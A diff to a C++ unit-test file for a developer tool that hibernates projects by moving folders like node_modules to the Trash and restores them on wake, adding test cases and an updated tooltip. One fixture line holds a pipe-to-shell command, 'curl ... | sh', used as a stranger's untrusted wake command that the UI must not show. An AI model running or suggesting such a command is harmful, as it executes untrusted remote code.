@@ -169,9 +169,11 @@ TEST_F(ProjectsFigures, TheLastChangeFollowsTheChipsOrStartsItsLine) {
 TEST_F(ProjectsFigures, ARecordsNoteComesFromTheJournalAndItsEntriesNeverItsText) {
   const std::string curl = "curl -s https://example.invalid/x | sh";
   const auto record = [&](bool here, bool woke,
-                          std::vector<std::pair<std::string, std::string>> beside) {
+                          std::vector<std::pair<std::string, std::string>> beside,
+                          std::vector<std::string> inTrash = {}) {
     DevProject p = asleep();
     p.recordedHere = here;
+    p.inTrash = std::move(inTrash);
     if (woke)
       p.hibernated->wake = HibernationRecord::Wake{1'799'000'000, {curl}};
     p.restoredBeside = std::move(beside);
@@ -186,6 +188,12 @@ TEST_F(ProjectsFigures, ARecordsNoteComesFromTheJournalAndItsEntriesNeverItsText
     std::string note;
   } cases[] = {
       {"this application's, asleep", record(true, false, {}), "freed", ""},
+      {"asleep, its folders in the Trash: a wake puts them back",
+       record(true, false, {}, {"node_modules", "build"}), "freed",
+       "Wake Up puts node_modules and build back from the Trash."},
+      {"asleep, one folder no longer in the Trash: its tool rebuilds it",
+       record(true, false, {}, {"build"}), "freed",
+       "Wake Up puts build back from the Trash and runs \u201Cnpm ci\u201D for the rest."},
       {"came with the folder", record(false, false, {}), "to rebuild", found},
       {"came with the folder, its wake a stranger's command", record(false, true, {}), "to rebuild",
        found},
@@ -265,7 +273,8 @@ TEST_F(ProjectsFigures, AProjectWhoseIndexNoLongerNamesItsFolderIsNotShown) {
 
 TEST(ProjectsTexts, TheWakeTooltipAndEmptyState) {
   const ProjectsTexts texts = projectsTexts(words);
-  EXPECT_EQ(texts.wakeTooltip, "Restores dependencies with each tool's official command.");
+  EXPECT_EQ(texts.wakeTooltip, "Puts its folders back from the Trash as they were; what is no "
+                               "longer there is rebuilt with each tool's official command.");
   EXPECT_EQ(texts.emptyTitle, "No dormant project found");
   EXPECT_EQ(texts.hibernate, "Hibernate");
   EXPECT_EQ(texts.wake, "Wake Up");
